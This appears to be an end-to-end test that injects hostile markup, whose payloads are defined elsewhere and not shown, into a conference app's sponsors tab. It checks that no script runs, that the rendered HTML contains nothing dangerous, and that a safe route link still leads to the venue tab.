describe('content tab screen of the built app', () => {
  it('shows a tab with hostile markup without running any of it', async () => {
    // The tab is changed in a copy of the sample package, so public/ stays as it is for the other
    // tests.
    const packageDir = await mkdtemp(join(tmpdir(), 'content-views-package-'));
    try {
      await cp(join(root, 'public'), packageDir, { recursive: true });
      const tabsFile = join(packageDir, 'data', 'brightwave27', 'tabs.json');
      const tabs = JSON.parse(await readFile(tabsFile, 'utf8')) as { id: string; content: string }[];
      const sponsors = tabs.find((tab) => tab.id === 'sponsors')!;
      // The venue link goes first: the unclosed fragments below may swallow whatever follows them.
      sponsors.content += '<p><a data-go-to-item="tab:venue">To the venue</a></p>' + hostile.map(([, html]) => html).join('\n');
      await writeFile(tabsFile, JSON.stringify(tabs));

      // No appDir is given here, so this server runs the real app and not the small page built
      // above. It starts after the tabs file is written and so never serves the unchanged tab.
      const tabApp = await startApp({ packageDir });
      try {
        const phone = await openPhone(tabApp.url);
        await phone.locator('.home').waitFor({ timeout: 20000 });
        await phone.locator('.loading-screen').waitFor({ state: 'detached' });
        // Goes to the tab by its route, after start-up has ended, without loading the page again.
        await phone.evaluate(() => {
          location.hash = '#/tab/sponsors';
        });
        const content = phone.locator('.package-html');
        await content.getByText('Browse the programme').waitFor({ timeout: 20000 });
        for (const link of await content.locator('a.unsafe-link').all()) await link.dispatchEvent('click');
        // Nothing may run after the clicks: a moment for a script to show that it did.
        await phone.waitForTimeout(300);
        expect(await phone.evaluate(() => window.__xss)).toBeUndefined();
        // Checks what the view has really put on the screen, after Vue has rendered it, and not
        // just the sanitiser's return value as in the tests above.
        expect(await findDanger(phone, await content.innerHTML())).toEqual([]);
        const logo = content.locator('img[alt="Glimmerstone Networks"]');
        await phone.waitForFunction(() => document.querySelector<HTMLImageElement>('.package-html img[alt="Glimmerstone Networks"]')?.complete);
        expect(await logo.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
        await screenshot(phone, 'content-views-tab-sponsors');

        // The app must still work after all this: a kept route action in the same markup has to
        // lead to the venue tab.
        await content.getByText('To the venue').click();
        await phone.waitForURL(/#\/tab\/venue$/);
        expect(uncaughtErrors(phone)).toEqual([]);
      } finally {
        // The nested blocks fix the order also when a check fails: first the server stops, then
        // the package directory it reads from is removed.
        await tabApp.stop();
      }
    } finally {
      await rm(packageDir, { recursive: true, force: true });
    }
  });
});
